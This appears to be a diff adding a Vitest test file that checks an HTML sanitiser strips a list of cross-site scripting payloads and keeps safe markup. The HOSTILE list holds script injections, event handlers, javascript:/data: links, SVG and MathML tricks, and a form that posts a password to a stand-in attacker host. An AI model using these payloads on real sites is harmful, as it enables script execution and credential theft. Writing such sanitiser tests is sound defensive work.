@@ -1,0 +1,84 @@
+// @vitest-environment jsdom
+import { describe, expect, it } from 'vitest';
+import { sanitizeHtml } from './sanitize';
+
+/** The sanitised markup as a tree, to look for what must not survive. */
+function parsed(markup: string): HTMLElement {
+  const holder = document.createElement('div');
+  holder.innerHTML = sanitizeHtml(markup);
+  return holder;
+}
+
+function attributesOf(root: HTMLElement): Array<[string, string]> {
+  return Array.from(root.querySelectorAll('*')).flatMap((element) =>
+    Array.from(element.attributes).map((attribute): [string, string] => [attribute.name, attribute.value]),
+  );
+}
+
+/** The scheme an address names, browsers' way: spaces and control characters inside it do not count. */
+function schemeOf(address: string): string | null {
+  return /^([a-z][a-z0-9+.-]*):/i.exec(address.replace(/[\u0000-\u0020]/g, ''))?.[1].toLowerCase() ?? null;
+}
+
+const HOSTILE: Array<[string, string]> = [
+  ['a script element', '<p>Hi</p><script>window.hacked = 1</script>'],
+  ['a script hidden in a picture error', '<img src="x" onerror="window.hacked = 1">'],
+  ['a handler in upper case', '<DIV ONMOUSEOVER="window.hacked = 1">x</DIV>'],
+  ['a javascript: link', '<a href="javascript:window.hacked=1">tap</a>'],
+  ['a javascript: link in mixed case with spaces and entities', '<a href=" JaVa&#x09;ScRiPt&colon;alert(1)">tap</a>'],
+  ['a vbscript: link', '<a href="vbscript:msgbox(1)">tap</a>'],
+  ['an SVG with handlers', '<svg onload="window.hacked=1"><a xlink:href="javascript:alert(1)"><circle r="5"/></a><script>alert(1)</script></svg>'],
+  ['an SVG animation that sets a link', '<svg><animate attributeName="href" to="javascript:alert(1)"/></svg>'],
+  ['MathML that turns into a script', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
+  ['an iframe', '<iframe src="https://evil.example/"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>'],
+  ['frames, objects and embeds', '<frameset><frame src="https://evil.example/"></frameset><object data="x.swf"></object><embed src="x.swf">'],
+  ['a form', '<form action="https://evil.example/steal"><input name="password"><button formaction="javascript:alert(1)">Go</button></form>'],
+  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>'],
+  ['a data: picture', '<img src="data:image/svg+xml,&lt;svg onload=alert(1)&gt;">'],
+  ['a page redirect and a base address', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">'],
+  ['a style sheet and a link element', '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">'],
+  ['ids that would take over the app\'s own elements', '<div id="telvomobile"><span id="LoaderNew" name="user">x</span></div>'],
+];
+
+describe('sanitizeHtml', () => {
+  it.each(HOSTILE)('removes %s', (_case, markup) => {
+    const root = parsed(markup);
+    expect(root.querySelector('script, iframe, frame, frameset, object, embed, form, input, button, svg, math, meta, base, style, link')).toBeNull();
+    for (const [name, value] of attributesOf(root)) {
+      expect(name).not.toMatch(/^on/i);
+      expect(['id', 'name', 'srcdoc', 'formaction', 'xlink:href']).not.toContain(name);
+      if (name === 'href' || name === 'src') expect(schemeOf(value) ?? 'http').toMatch(/^https?$/);
+    }
+  });
+
+  it('runs nothing when the result is put on a page', async () => {
+    const page = document.createElement('div');
+    document.body.append(page);
+    page.innerHTML = sanitizeHtml(HOSTILE.map(([, markup]) => markup).join(''));
+    await new Promise((resolve) => setTimeout(resolve, 20));
+    expect((window as unknown as { hacked?: number }).hacked).toBeUndefined();
+    page.remove();
+  });
+
+  it('keeps text, pictures, tables and links over http(s) or relative to the page', () => {
+    const markup =
+      '<div class="maintenance" style="color: red"><h1>Scheduled maintenance</h1>' +
+      '<p>Back <b>soon</b>. See <a href="https://status.example/x?y=1" target="_blank">status</a> or <a href="help/faq.html">help</a>.</p>' +
+      '<img src="./img/logo.png" alt="Logo" width="40"><table><tbody><tr><td colspan="2">1</td></tr></tbody></table></div>';
+    const root = parsed(markup);
+    expect(root.querySelector('h1')?.textContent).toBe('Scheduled maintenance');
+    expect(root.querySelector('.maintenance')?.getAttribute('style')).toBe('color: red');
+    const [external, relative] = Array.from(root.querySelectorAll('a'));
+    expect(external.getAttribute('href')).toBe('https://status.example/x?y=1');
+    expect(external.getAttribute('rel')).toBe('noopener noreferrer');
+    expect(relative.getAttribute('href')).toBe('help/faq.html');
+    expect(root.querySelector('img')?.getAttribute('src')).toBe('./img/logo.png');
+    expect(root.querySelector('td')?.getAttribute('colspan')).toBe('2');
+  });
+
+  it('keeps the text of a link whose address it drops', () => {
+    const root = parsed('<a href="javascript:alert(1)">Read more</a>');
+    expect(root.textContent).toBe('Read more');
+    expect(root.querySelector('a')?.hasAttribute('href')).toBe(false);
+  });
+});
